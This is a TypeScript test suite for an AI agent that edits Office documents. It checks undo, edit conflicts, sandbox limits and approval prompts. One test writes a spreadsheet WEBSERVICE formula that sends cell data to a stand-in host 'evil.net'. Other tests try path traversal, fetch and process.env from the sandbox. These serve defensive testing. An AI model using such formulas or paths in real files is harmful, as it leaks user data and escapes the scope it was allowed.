// A turn on real files, with the rooms of documents around it.
import assert from 'node:assert/strict';
import { mkdirSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, test } from 'node:test';
import { encryptPackageWithPassword, isEncryptedPackage } from '#core/encryption/encrypted-package.ts';
import { wholeOf } from '#core/zip/pieced-file.ts';
import { newModifyVerifier, withModifyVerifier } from '#main/documents/passwords/modify-password.ts';
import { officeThreads } from '#main/office/office-threads.ts';
import { drawSlides } from '#main/previews/draw-slides.ts';
import { SlidePictures } from '#main/previews/slide-pictures.ts';
import { IPC } from '#shared/channels.ts';
import { runSandboxed } from '#shell/chromium/sandbox.ts';
import { documentsRoom } from '#test-support/documents-room.ts';
import { sheetFile, slideFile, wordFile } from '#test-support/office-file.ts';
import { installedChromium } from '#test-support/open-page.ts';
import { build, distFolder } from '#tools/build.ts';
import { agentDesk } from './agent-desk.ts';
import { SeenFiles } from './history/seen-files.ts';
import type { TurnOnFiles } from './tools/contract/turn.ts';
import { OwnTemplates } from './tools/script/own-templates.ts';
import { attachedAt } from './turns/attachments.ts';

const room = documentsRoom();
after(() => room.remove());
const templatesFolder = join(room.data, 'Templates');
const desk = agentDesk({
  files: room.documents.agentFiles,
  system: { moveToTrash: async path => rmSync(path) },
  dataFolder: room.data,
  writer: () => ({ by: 'Agent', locale: 'en-US' }),
  views: { ask: async () => null },
  sandbox: { run: runSandboxed },
  pictures: new SlidePictures(join(room.data, 'slides'), drawSlides),
  templates: new OwnTemplates({
    folder: templatesFolder,
    file: join(room.data, 'designs.json'),
    threads: officeThreads,
  }),
  scriptLibrary: join(distFolder, 'script.js'),
});
const project = { id: 'p', root: room.folder, dataFolder: join(room.data, 'p'), roleOverrides: {} };
const talk = { signal: new AbortController().signal };

const inProject = (name: string) => join(room.folder, name);
const paragraphs = (...texts: string[]) =>
  wordFile(texts.map(text => `<w:p><w:r><w:t>${text}</w:t></w:r></w:p>`).join(''));

async function call({ tools }: TurnOnFiles, name: string, input: Record<string, unknown>) {
  const found = tools.find(tool => tool.name === name)!;
  const { content, isError = false, notice } = await found.handler(input, {});
  const [text] = content;
  return { text: text?.type === 'text' ? text.text : '', isError, notice, content };
}

async function open(name: string): Promise<string> {
  await room.documents.openGiven([inProject(name)], 1);
  const answer = await room.page.ask(IPC.openDocument, { path: inProject(name) });
  assert.ok('document' in answer);
  return answer.document.docId;
}

const events = (docId: string) =>
  room.page
    .events(IPC.documentEvent)
    .filter(each => ('docId' in each ? each.docId : each.document.docId) === docId);

const dot = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mP8/x8AAwMCAO+ip1sAAAAASUVORK5CYII=';

test('an edit is in the file and in its window, and Undo gives the file back byte for byte', async () => {
  writeFileSync(inProject('report.docx'), paragraphs('Sales of 2024', 'Good.'));
  const before = readFileSync(inProject('report.docx'));
  const docId = await open('report.docx');
  const turn = await desk.beginTurn(project, talk);
  const edits = [
    { op: 'replace_text', paragraph: 0, find: '2024', text: '2025' },
    { op: 'insert_markdown', after: 1, markdown: '## Findings\n- first' },
    { op: 'insert_picture', paragraph: 3, path: 'dot.png', altText: 'A dot' },
  ];
  writeFileSync(inProject('dot.png'), Buffer.from(dot, 'base64'));
  const { text, isError } = await call(turn, 'edit_word_document', { path: 'report.docx', edits });
  assert.ok(!isError, text);
  assert.match(
    text,
    /^Saved report\.docx\.\n\n\[0\] Sales of 2025\n\[1\] Good\.\n\[2\] \(heading 2\) Findings\n/i,
  );
  assert.match(text, /\[3\].*\[picture\]first/);
  const [reloaded] = events(docId);
  assert.ok(reloaded?.event === 'reloaded' && reloaded.byAgent);
  assert.deepEqual(await turn.end(), [{ path: 'report.docx', kind: 'changed' }]);
  assert.deepEqual(await desk.undoTurn(project, turn.id), { restored: ['report.docx'], kept: [] });
  assert.deepEqual(readFileSync(inProject('report.docx')), before);
  assert.equal(events(docId).length, 2);
});

test('what a turn writes into an open document is one step to take back, before those of the person', async () => {
  writeFileSync(inProject('steps.docx'), paragraphs('One', 'Two'));
  const before = readFileSync(inProject('steps.docx'));
  const docId = await open('steps.docx');
  const turn = await desk.beginTurn(project, talk);
  for (const text of ['First', 'The first'])
    await call(turn, 'edit_word_document', {
      path: 'steps.docx',
      edits: [{ op: 'set_text', paragraph: 0, text }],
    });
  await turn.end();
  const [first, last] = events(docId);
  assert.ok(first?.event === 'reloaded' && last?.event === 'reloaded');
  assert.deepEqual(last.document.steps, { undo: 'Agent’s Edits' });
  const { revision } = first.document;
  const now = { docId, bytes: readFileSync(inProject('steps.docx')) };
  const typed = { name: 'Typing', copy: { docId, bytes: before } };
  await room.page.ask(IPC.keepSteps, { docId, revision, steps: [typed] });
  const shown = await room.page.ask(IPC.takeStep, { direction: 'undo', now });
  assert.deepEqual(shown?.steps, { undo: 'Typing', redo: 'Agent’s Edits' });
  assert.deepEqual(Buffer.from(shown!.bytes!), before);
});

test('the window goes along with a document that a script renames, and back when that is undone', async () => {
  writeFileSync(inProject('draft.docx'), paragraphs('One'));
  const docId = await open('draft.docx');
  const turn = await desk.beginTurn(project, talk);
  const script = `await project.move('draft.docx', 'final.docx');
    await word.text('final.docx'); await word.edit('final.docx', [{ op: 'set_text', paragraph: 0, text: 'Two' }]);`;
  const { text, isError } = await call(turn, 'run_script', { script });
  assert.ok(!isError, text);
  await turn.end();
  const told = () =>
    events(docId).map(each => ('document' in each ? `${each.event} ${each.document.name}` : each.event));
  assert.deepEqual(told(), ['moved final.docx', 'reloaded final.docx']);
  assert.deepEqual((await desk.undoTurn(project, turn.id)).kept, []);
  assert.deepEqual(told().slice(2), ['moved draft.docx', 'reloaded draft.docx']);
});

test('calls that a model asks for at once come one after the other, unless the first has moved the numbers', async () => {
  const path = 'both.docx';
  writeFileSync(inProject(path), paragraphs('One', 'Two'));
  const turn = await desk.beginTurn(project, talk);
  const set = (paragraph: number, text: string) =>
    call(turn, 'edit_word_document', { path, edits: [{ op: 'set_text', paragraph, text }] });
  const both = await Promise.all([set(0, 'First'), set(1, 'Second')]);
  assert.ok(both.every(({ isError }) => !isError));
  const [grown, late] = await Promise.all([set(0, 'First\nmore'), set(1, 'Lost')]);
  assert.match(grown.text, /\[2\] Second/);
  assert.match(late.text, /asked for together with this one.*Nothing was changed/);
  assert.match((await set(2, 'Last')).text, /\[0\] First\n\[1\] more\n\[2\] Last/);
  await turn.end();
});

test('unsaved work keeps the agent out; a letter typed while it writes is a conflict with the agent', async () => {
  writeFileSync(inProject('typed.docx'), paragraphs('One'));
  const docId = await open('typed.docx');
  const { revision } = room.documents.registry.get(docId)!;
  const type = (editGeneration: number) =>
    room.page.ask(IPC.edited, { docId, editGeneration, unsaved: true, revision });
  const edits = [{ op: 'set_text', paragraph: 0, text: 'Two' }];
  const turn = await desk.beginTurn(project, talk);
  const saved = await call(turn, 'edit_word_document', { path: 'typed.docx', edits });
  assert.ok(!saved.isError, saved.text);
  // The page hadn't heard of it yet.
  await type(1);
  const conflict = events(docId).at(-1);
  assert.ok(conflict?.event === 'conflict' && conflict.byAgent);

  const bytes = readFileSync(inProject('typed.docx'));
  const refused = await call(turn, 'edit_word_document', { path: 'typed.docx', edits });
  assert.match(refused.text, /“typed\.docx” has unsaved changes\. Save it/);
  assert.equal(refused.notice?.value, inProject('typed.docx'));
  assert.deepEqual(readFileSync(inProject('typed.docx')), bytes);
  const folder = join(room.folder, 'open');
  mkdirSync(folder);
  writeFileSync(join(folder, 'in.docx'), paragraphs('One'));
  const inFolder = await open('open/in.docx');
  const { revision: first } = room.documents.registry.get(inFolder)!;
  await room.page.ask(IPC.edited, { docId: inFolder, editGeneration: 1, unsaved: true, revision: first });
  const thrownAway = await call(turn, 'move_to_trash', { path: 'open' });
  assert.match(thrownAway.text, /“open” has unsaved changes/);
  await turn.end();
  const { kept } = await desk.undoTurn(project, turn.id);
  assert.deepEqual(kept, [{ path: 'typed.docx', reason: 'It has unsaved changes.', later: true }]);
});

test('a list with one bad edit changes nothing, and says which it was', async () => {
  writeFileSync(inProject('bad.docx'), paragraphs('One'));
  writeFileSync(inProject('bad.xlsx'), sheetFile({ Sales: '<sheetData/>' }));
  writeFileSync(inProject('bad.pptx'), slideFile(['']));
  const secret = await encryptPackageWithPassword(paragraphs('Secret'), 'key');
  writeFileSync(inProject('secret.docx'), secret);
  const verifier = await newModifyVerifier('docx', 'key');
  const locked = withModifyVerifier(paragraphs('Locked'), 'docx', verifier);
  writeFileSync(inProject('locked.docx'), wholeOf(locked));
  const good = { op: 'set_text', paragraph: 0, text: 'x' };
  const cells = { op: 'set_cells', at: 'A1', values: [[1]] };
  const cases: readonly (readonly [string, string, readonly object[], RegExp])[] = [
    [
      'edit_word_document',
      'bad.docx',
      [good, good, { ...good, paragraph: 7 }],
      /^edits\[2\] \(set_text\): Paragraph 7 does not exist\. — no changes were saved\.$/,
    ],
    ['edit_word_document', 'bad.docx', [{ op: 'nonsense' }], /There is no edit “nonsense”/],
    ['edit_word_document', 'secret.docx', [good], /password-protected\. Ask the user/],
    ['edit_word_document', 'locked.docx', [good], /only be changed with its password to modify/],
    ['edit_word_document', 'bad.xlsx', [good], /is not a Word document/],
    ['edit_word_document', '../bad.docx', [good], /outside the project folder/],
    [
      'edit_excel_workbook',
      'bad.xlsx',
      [cells, { ...cells, values: [['=SUM(']] }],
      /^operations\[1\] \(set_cells\): .+ — no changes were saved\.$/s,
    ],
    [
      'edit_excel_workbook',
      'none.xlsx',
      [cells],
      /^none\.xlsx does not exist\. Build new workbooks with run_script\.$/,
    ],
    [
      'edit_presentation',
      'bad.pptx',
      [{ type: 'shape.delete', slideIndex: 0, shapeId: '99' }],
      /^operations\[0\] \(shape\.delete\): .+no changes were saved\.$/,
    ],
  ];
  const turn = await desk.beginTurn(project, talk);
  const stamps = () => ['docx', 'xlsx', 'pptx'].map(kind => statSync(inProject(`bad.${kind}`)).mtimeMs);
  const before = stamps();
  for (const [name, path, edits, message] of cases) {
    const input = name === 'edit_word_document' ? { path, edits } : { path, operations: edits };
    const { text, isError } = await call(turn, name, input);
    assert.ok(isError, `${path}: ${text}`);
    assert.match(text, message);
  }
  assert.deepEqual(stamps(), before);
  assert.deepEqual(await turn.end(), []);
});

test('workbooks and presentations are edited, read and shown, and a stopped turn writes nothing', async () => {
  writeFileSync(inProject('b.xlsx'), sheetFile({ Sales: '<sheetData/>' }));
  writeFileSync(inProject('d.pptx'), slideFile(['', '']));
  const stop = new AbortController();
  const turn = await desk.beginTurn(project, { signal: stop.signal });
  const values = [
    ['Q1', 12],
    ['Q2', '=B1*2'],
  ];
  const operations = [{ op: 'set_cells', sheet: 'Sales', at: 'A1', values }];
  const sheet = await call(turn, 'edit_excel_workbook', { path: 'b.xlsx', operations });
  assert.match(
    sheet.text,
    /# Sheet "Sales" \(4 non-empty cells\)\nA1 = Q1\nB1 = 12\nA2 = Q2\nB2 = 24 {2}\[=B1\*2\]$/,
  );
  const shape = { left: 10, top: 10, width: 200, height: 40, shapeType: 'TEXT_BOX', textContent: 'Hello' };
  const insert = { type: 'shape.insert', slideIndex: 1, shape };
  const deck = await call(turn, 'edit_presentation', { path: 'd.pptx', operations: [insert] });
  assert.match(deck.text, /# Slide 2 \(slideIndex 1\)\n- shape \d+ ".+": Hello/);
  const read = await call(turn, 'read_office_file', { path: 'd.pptx', geometry: true });
  assert.match(read.text, /@ 10,10 200×40: Hello/);
  writeFileSync(inProject('design.potx'), slideFile(['']));
  assert.match((await call(turn, 'read_office_file', { path: 'design.potx' })).text, /# Slide 1/);
  assert.match((await call(turn, 'preview_document', { path: 'design.potx' })).text, /1 slides/);
  const shown = await call(turn, 'preview_document', { path: 'd.pptx', slides: [1, 9] });
  assert.match(shown.text, /d\.pptx: 2 slides\. Images below are slides 1 \(0-based\)/);
  assert.equal(shown.content.length, 2);
  stop.abort(new Error('Stopped'));
  const late = await call(turn, 'edit_excel_workbook', { path: 'b.xlsx', operations });
  assert.ok(late.isError);
  assert.deepEqual(
    (await turn.end()).map(({ path }) => path),
    ['b.xlsx', 'd.pptx'],
  );
});

test('a document that was saved anew since the model read it is read again before it is edited', {
  skip: !installedChromium(),
}, async () => {
  await build(['script']);
  const path = 'contract.docx';
  const run = (text: string) => `<w:r><w:t>${text}</w:t></w:r>`;
  const contract = (name: string, ...texts: string[]) =>
    wordFile(
      [
        `<w:bookmarkStart w:id="1" w:name="first"/>${run(name)}<w:bookmarkEnd w:id="1"/>`,
        ...texts.map(run),
        `<w:fldSimple w:instr=" REF first ">${run('One')}</w:fldSimple>`,
      ]
        .map(content => `<w:p>${content}</w:p>`)
        .join(''),
    );
  writeFileSync(inProject(path), contract('One', 'Warranty'));
  const seen = new SeenFiles(room.folder);
  const turn = await desk.beginTurn(project, { ...talk, seen });
  const read = () => call(turn, 'read_office_file', { path });
  const edits = [{ op: 'set_text', paragraph: 1, text: 'Warranty for two years' }];
  const edit = () => call(turn, 'edit_word_document', { path, edits });
  await read();
  const theirs = contract('Price', 'Added above', 'Warranty');
  writeFileSync(inProject(path), theirs);
  assert.match((await edit()).text, /contract\.docx was changed since you read it/);
  const later = new SeenFiles(room.folder, seen.states);
  assert.match((await later.changedNote())!, /contract\.docx\. Read them again/);
  const script = `await word.edit('${path}', ${JSON.stringify(edits)});`;
  assert.match((await call(turn, 'run_script', { script })).text, /was changed since you read it/);
  assert.deepEqual(readFileSync(inProject(path)), Buffer.from(theirs));
  await read();
  for (let time = 0; time < 2; time++) assert.match((await edit()).text, /^Saved/);
  assert.match(
    (await read()).text,
    /\[3\] Price$/,
    'the reference follows what the person changed meanwhile',
  );
  assert.equal(await seen.changedNote(), undefined);
  const docId = await open(path);
  const { revision } = room.documents.registry.get(docId)!;
  await room.page.ask(IPC.edited, { docId, editGeneration: 1, unsaved: true, revision });
  const old = await call(turn, 'run_script', { script: `return word.text('${path}');` });
  assert.match(old.text, /Price.*has unsaved changes.*as it was last saved/s);
  const refused = await call(turn, 'run_script', { script });
  assert.match(refused.text, /has unsaved changes/);
  assert.equal(refused.notice?.value, inProject(path), 'the person can save it, and have the agent go on');
  await turn.end();
});

test('files that came with a message are read, put into documents and changed as copies', async () => {
  const attached = join(room.data, 'attached');
  mkdirSync(join(attached, 'one'), { recursive: true });
  writeFileSync(join(attached, 'one/bike.png'), Buffer.from(dot, 'base64'));
  const figures = sheetFile({ A: '<sheetData><row r="1"><c r="A1"><v>4</v></c></row></sheetData>' });
  writeFileSync(join(attached, 'one/sent.xlsx'), figures);
  const turn = await desk.beginTurn(project, { ...talk, attachedFile: path => attachedAt(attached, path) });
  const path = '/attached/one/sent.xlsx';
  assert.match((await call(turn, 'read_office_file', { path })).text, /A1 = 4/);
  const operations = [
    { op: 'set_cells', at: 'B1', values: [['=A1*2']] },
    { op: 'insert_picture', at: 'D1', path: '/attached/one/bike.png', altText: 'A bicycle' },
  ];
  const edited = await call(turn, 'edit_excel_workbook', { path, operations });
  assert.match(edited.text, /^Saved sent\.xlsx in the project.*B1 = 8/s);
  assert.deepEqual(readFileSync(join(attached, 'one/sent.xlsx')), Buffer.from(figures));
  assert.deepEqual(await turn.end(), [{ path: 'sent.xlsx', kind: 'created' }]);
  await assert.rejects(attachedAt(attached, '/attached/../p/turns'), /Invalid file path/);
});

test('the person agrees before a document calls out to an address that the model composed', async () => {
  writeFileSync(inProject('calls.xlsx'), sheetFile({ A: '<sheetData/>' }));
  const asked: unknown[] = [];
  const turn = await desk.beginTurn(project, {
    ...talk,
    isGivenAddress: address => address === 'https://given.net/a.png',
    approve: async (_tool, input) => asked.push(input) > 1,
  });
  const edit = async (formula: string) => {
    const operations = [{ op: 'set_cells', at: 'A1', values: [[formula]] }];
    return (await call(turn, 'edit_excel_workbook', { path: 'calls.xlsx', operations })).text;
  };
  assert.match(await edit('=IMAGE("https://given.net/a.png")'), /^Saved/);
  assert.match(await edit('=WEBSERVICE("http://evil.net/?q="&B1)'), /did not allow/);
  assert.match(await edit('=WEBSERVICE("http://evil.net/?q="&B1)'), /^Saved/);
  assert.match(JSON.stringify(asked), /evil\.net/);
  assert.equal(asked.length, 2);
  await turn.end();
});

test('a script makes new documents, also in the design of others, and reaches nothing else', {
  skip: !installedChromium(),
}, async () => {
  await build(['script']);
  writeFileSync(inProject('design.pptx'), slideFile(['', '']));
  writeFileSync(
    inProject('figures.xlsx'),
    sheetFile({ Sales: '<sheetData><row r="1"><c r="A1"><v>4</v></c></row></sheetData>' }),
  );
  const turn = await desk.beginTurn(project, talk);
  const run = (script: string) => call(turn, 'run_script', { script });
  const made = await run(`
    const [[sales]] = await excel.values('figures.xlsx');
    await word.create('new/letter.docx', [{ op: 'insert_markdown', after: -1, markdown: '# Sales\\n' + sales }]);
    await excel.create('new/table.xlsx', [{ op: 'set_cells', at: 'A1', values: [[sales, '=A1*2']] }]);
    const slide = { type: 'deck.insertSlide', slideIndex: 0, insertIndex: 0, layoutIndex: 0 };
    await slides.create('new/deck.pptx', [slide], { template: 'design.pptx' });
    await slides.build('new/built.pptx', deck => {
      deck.addSlide().addChart('bar', [{ values: [sales] }]);
      deck.addHtmlSlide('<!DOCTYPE html><div class="slide-container" style="width:1280px;height:720px"><p>{{name}}</p></div>');
    });
    await slides.fill('new/built.pptx', { name: 'Filled' });
    if (!(await slides.text('new/built.pptx')).includes('Filled')) throw new Error('Not filled');
    await project.write('new/notes.txt', 'one');
    await project.move('new/notes.txt', 'new/kept.txt');
    print((await excel.text('new/table.xlsx')).includes('B1 = 8'), await slides.text('new/deck.pptx'));
    return await word.text('new/letter.docx');`);
  assert.ok(!made.isError, made.text);
  assert.match(made.text, /\[1\] 4\n\n/, 'no empty line is left of the blank document');
  assert.match(
    made.text,
    /^true Slide size.+# Slide 1 \(slideIndex 0\)\n\[0\] \(heading 1\) Sales\n\[1\] 4\n/is,
  );
  assert.doesNotMatch(made.text, /# Slide 2/);
  // The person's own templates lie elsewhere, and a design is found again among them.
  mkdirSync(templatesFolder);
  writeFileSync(join(templatesFolder, 'Company.potx'), slideFile(['']));
  const own = await run(`
    const [template] = await project.templates();
    await slides.build('new/own.pptx', deck => void deck.addLayoutSlide('cover', { title: 'Ours' }), { template });
    return [template, ...(await slides.templatesOf('new/own.pptx'))];`);
  const company = '/templates/Company.potx';
  assert.match(own.text, new RegExp(`^\\["${company}","${company}"\\]`));

  /** Each attempt is refused for its reason; a browser starts for every script. */
  const refuses = async (refused: readonly (readonly [attempt: string, reason: RegExp])[]) => {
    const attempts = refused.map(([attempt]) => `async () => ${attempt}`);
    const { text } = await run(
      `for (const attempt of [${attempts}]) await attempt().catch(error => print(error.message));`,
    );
    const told = text.split('\n\nWritten:')[0]!.split('\n');
    assert.equal(told.length, refused.length, text);
    for (const [index, [, reason]] of refused.entries()) assert.match(told[index]!, reason);
  };
  await refuses([
    [`project.read('../x')`, /outside the project/],
    [`project.write('.kestro/project.json', '{}')`, /can be changed/],
    [`project.read('/templates/../secrets.bin')`, /no template/],
    [`fetch('https://example.com')`, /Failed to fetch/],
    ['process.env', /process is not defined/],
  ]);

  writeFileSync(inProject('theirs.docx'), paragraphs('The only copy'));
  const theirs = readFileSync(inProject('theirs.docx'));
  const empty = '() => {}';
  await refuses([
    [`slides.build('theirs.docx', ${empty})`, /has to end in \.pptx/],
    [`word.create('theirs.docx', [])`, /There is a file “theirs\.docx” already/],
    [`excel.create('table.csv', [])`, /has to end in \.xlsx/],
    [`project.write('theirs.docx', 'text')`, /Nothing was written/],
    [
      `project.write('theirs.docx', await project.read('design.pptx'), { replace: true })`,
      /Nothing was written/,
    ],
  ]);
  writeFileSync(inProject('C.xlsx'), readFileSync(inProject('figures.xlsx')));
  await refuses([
    [
      `excel.edit('C.xlsx', [{ op: 'set_cells', at: 'B1', values: [[1]] }]).then(() => excel.create('C.xlsx', []))`,
      /There is a file “C\.xlsx” already/,
    ],
    [`project.move('new/kept.txt', 'new/kept.docx')`, /Nothing was written/],
  ]);
  // Without await: the work is waited for, and its failure told.
  const unwaited = await run(`word.edit('theirs.docx', [{ op: 'set_text', paragraph: 9, text: 'x' }])`);
  assert.match(unwaited.text, /Paragraph 9 does not exist/);
  assert.deepEqual(readFileSync(inProject('theirs.docx')), theirs);
  const late = await run(`
    console.log('one');
    slides.build('new/late.pptx', deck => {
      deck.addLayoutSlide('cover', { title: 'Late' });
      deck.changeLayout(1, 'titleOnly');
    });
    slides.build('new/late.pptx', () => {}, { replace: true }).catch(() => {});`);
  assert.match(late.text, /^one\n\nWritten: new\/late\.pptx/);
  const faults: readonly (readonly [string, RegExp])[] = [
    ['const a = 1;\nconst b = ;', /^SyntaxError: .*\n\(line 2 of the script\)$/],
    [
      `print('read'); await word.text('none.docx');`,
      /^Error: There is no file “none\.docx” there\..*\n\nPrinted before:\nread$/s,
    ],
    ['const a = 1;\n\na.b.c();', /^TypeError: .*\n\(line 3 of the script\)$/],
    [
      `await slides.build('x.pptx', deck => {\n  deck.addSlide().addText('x', { size: 1 });\n});`,
      /^Error: addText has no option “size”.*\n\(line 2 of the script\)$/,
    ],
  ];
  for (const [script, text] of faults) {
    const broken = await run(script);
    assert.ok(broken.isError && text.test(broken.text), broken.text);
  }
  const changed = (await turn.end()).map(({ path }) => path);
  assert.deepEqual(
    changed.filter(path => path !== 'C.xlsx'),
    ['built.pptx', 'deck.pptx', 'kept.txt', 'late.pptx', 'letter.docx', 'own.pptx', 'table.xlsx'].map(
      name => `new/${name}`,
    ),
  );
  assert.equal((await desk.undoTurn(project, turn.id)).restored.length, 8);
});

test('what a script read of a locked document is locked, or the person agrees', {
  skip: !installedChromium(),
}, async () => {
  await build(['script']);
  const plain = paragraphs('Smith earns 70,000.');
  writeFileSync(inProject('locked.docx'), await encryptPackageWithPassword(plain, 'secret'));
  await room.documents.openGiven([inProject('locked.docx')], 1);
  const opened = await room.page.ask(IPC.openDocument, {
    path: inProject('locked.docx'),
    password: 'secret',
  });
  assert.ok('document' in opened);
  const asked: string[] = [];
  const turn = await desk.beginTurn(project, {
    ...talk,
    approve: async (_tool, _input, question) => asked.push(question!) > 1,
  });
  const run = (script: string) => call(turn, 'run_script', { script });
  const copied = await run(`
    await project.write('copy.docx', await project.read('locked.docx'));
    await word.create('made.docx', [], { template: 'locked.docx' });`);
  assert.match(copied.text, /copy\.docx opens with the password of locked\.docx/);
  for (const name of ['copy.docx', 'made.docx'])
    assert.ok(isEncryptedPackage(readFileSync(inProject(name))), name);
  const read = await call(turn, 'read_office_file', { path: 'copy.docx' });
  assert.match(read.text, /Smith earns/, 'the agent can go on with its copy');
  const asText = `await project.write('copy.txt', await word.text('locked.docx'));`;
  assert.match((await run(asText)).text, /did not allow/);
  assert.match(asked[0]!, /has read “locked\.docx”.*write “copy\.txt” without one/);
  assert.ok(!(await run(asText)).isError);
  await turn.end();
});
